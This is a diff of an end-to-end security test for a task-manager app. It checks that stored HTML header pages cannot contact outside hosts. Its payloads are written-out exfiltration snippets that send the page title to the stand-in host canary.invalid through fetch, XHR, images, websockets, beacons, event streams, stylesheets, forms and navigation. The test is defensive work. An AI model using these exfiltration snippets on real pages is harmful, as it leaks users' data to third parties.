@@ -1,13 +1,15 @@
 // What arrives from elsewhere runs nothing and sends nothing without the user, in the real window
 // with the real host. Each payload carries a canary that must stay absent: a script action from
 // an imported backup and one from a synchronised data folder, clicked under the label "Open
-// paper.pdf", ask first and run only when the user agrees; backups holding "__proto__" keys
-// import (the window shows the imported task) and pollute nothing.
+// paper.pdf", ask first and run only when the user agrees; a stored header page (as the
+// assistant or a peer could write one) reaches no host by any of the ways a page sends, watched
+// through the browser's own request events; backups holding "__proto__" keys import (the window
+// shows the imported task) and pollute nothing.
 import { existsSync, mkdtempSync, readFileSync, renameSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import * as A from '@automerge/automerge';
-import type { Page } from 'playwright-core';
+import type { Page, Request } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { toAutomerge, type Json } from '../../src/host/store/plain';
 import { launchApp, type LaunchedApp } from '../harness';
@@ -133,5 +135,76 @@ describe('backups holding "__proto__" keys', () => {
     const notice = page.locator('.notice-success');
     await notice.waitFor({ timeout: 10_000 });
     expect(await notice.locator('.notice-detail').textContent()).toContain('__proto__');
+  });
+});
+
+describe('stored header pages', () => {
+  // Every request the browser makes for the canary host: how it ended ('sent' when it left for
+  // the network, the error when the browser or the shell stopped it), undefined while it runs.
+  const seen = new Map<Request, string | undefined>();
+  const BLOCKED = /ERR_BLOCKED_BY_CSP|ERR_BLOCKED_BY_CLIENT|ERR_ABORTED|csp/i;
+  // Websockets are no requests to the browser's watch: they are watched apart.
+  const sockets: string[] = [];
+  beforeAll(async () => {
+    const ctx = page.context();
+    page.on('websocket', (ws) => { if (ws.url().includes('canary.invalid')) sockets.push(ws.url()); });
+    ctx.on('request', (r) => { if (r.url().includes('canary.invalid')) seen.set(r, undefined); });
+    ctx.on('requestfailed', (r) => { if (seen.has(r)) seen.set(r, r.failure()?.errorText ?? 'failed'); });
+    ctx.on('requestfinished', (r) => { if (seen.has(r)) seen.set(r, 'sent'); });
+    await page.evaluate(() => {
+      const w = window as any;
+      w.__tried = [];
+      window.addEventListener('message', (e) => { if (e.data && e.data.tried) w.__tried.push(e.data.tried); });
+      w.__tavro.state.data.nodes.push({
+        id: 'hdrP', type: 'project', name: 'Header', parentId: null, order: 91, notes: '', dueDate: '', deferDate: '', tags: [],
+        priority: '', flagged: false, attachments: [], actions: [], actionGroups: [],
+      });
+      w.__tavro.data.saveData();
+      w.__tavro.runAction('selectNode', 'hdrP');
+    });
+  });
+
+  const setBackground = (bg: unknown) => page.evaluate((b) => {
+    const t = (window as any).__tavro;
+    t.state.data.nodes.find((n: any) => n.id === 'hdrP').headerBg = b;
+    t.runAction('render');
+  }, bg);
+  const SECRET = "document.title||'task titles'";
+  const tried = (name: string) => `parent.postMessage({tried:${JSON.stringify(name)}},'*');`;
+
+  it.each([
+    ['scripts: fetch, XHR, a picture, a websocket, a beacon, an event stream', 'script', `<script>var d=encodeURIComponent(${SECRET});
+      fetch('https://canary.invalid/fetch?d='+d).catch(function(){});
+      var x=new XMLHttpRequest();try{x.open('GET','https://canary.invalid/xhr?d='+d);x.send();}catch(e){}
+      new Image().src='https://canary.invalid/img?d='+d;
+      try{new WebSocket('wss://canary.invalid/ws?d='+d);}catch(e){}
+      try{navigator.sendBeacon('https://canary.invalid/beacon',d);}catch(e){}
+      try{new EventSource('https://canary.invalid/es?d='+d);}catch(e){}
+      ${tried('script')}</script>`],
+    ['markup: a style sheet, an import, a font, a background, a picture, a frame, a script address', 'markup',
+      `<link rel="stylesheet" href="https://canary.invalid/css"><style>@import url(https://canary.invalid/import);
+      @font-face{font-family:c;src:url(https://canary.invalid/font)} body{font-family:c;background:url(https://canary.invalid/bg)}</style>
+      <p>x</p><img src="https://canary.invalid/picture"><iframe src="https://canary.invalid/frame"></iframe>
+      <script src="https://canary.invalid/js"></script><script>${tried('markup')}</script>`],
+    ['a form sent', 'form', `<form id="f" method="post" action="https://canary.invalid/form"><input name="d" value="x"></form>
+      <script>${tried('form')}document.getElementById('f').submit();</script>`],
+    ['the frame sent elsewhere', 'navigate', `<script>${tried('navigate')}location.href='https://canary.invalid/nav?d='+encodeURIComponent(${SECRET});</script>`],
+  ])('%s reach no host', async (_what, name, body) => {
+    seen.clear();
+    sockets.length = 0;
+    const html = `<!doctype html><html><head><title>Secret plans</title></head><body>${body}</body></html>`;
+    const stored = await page.evaluate(([h, n]) => (window as any).hostAPI.headerBg.storeHtml(h, `${n}.html`), [html, name]);
+    expect(stored.success).toBe(true);
+    await setBackground({ type: 'html', storedName: stored.storedName, name: stored.name, ext: stored.ext, hash: stored.hash });
+    await until(() => page.evaluate((n) => (window as any).__tried.includes(n), name), (v) => v);
+    // The control: a live web page as the background is a request the watch sees; by the time it
+    // has ended, the stored page's earlier attempts have been reported too.
+    const control = `https://canary.invalid/control-${name}`;
+    await setBackground({ type: 'url', url: control });
+    await until(() => [...seen].some(([r, end]) => r.url() === control && end !== undefined), (v) => v, 20_000);
+    await until(() => [...seen.values()].every((end) => end !== undefined), (v) => v, 20_000);
+    const reached = [...seen].filter(([r, end]) => !r.url().includes('/control-') && !BLOCKED.test(end!)).map(([r, end]) => `${r.url()} ${end}`);
+    expect(reached).toEqual([]);
+    expect(sockets).toEqual([]);
   });
 });
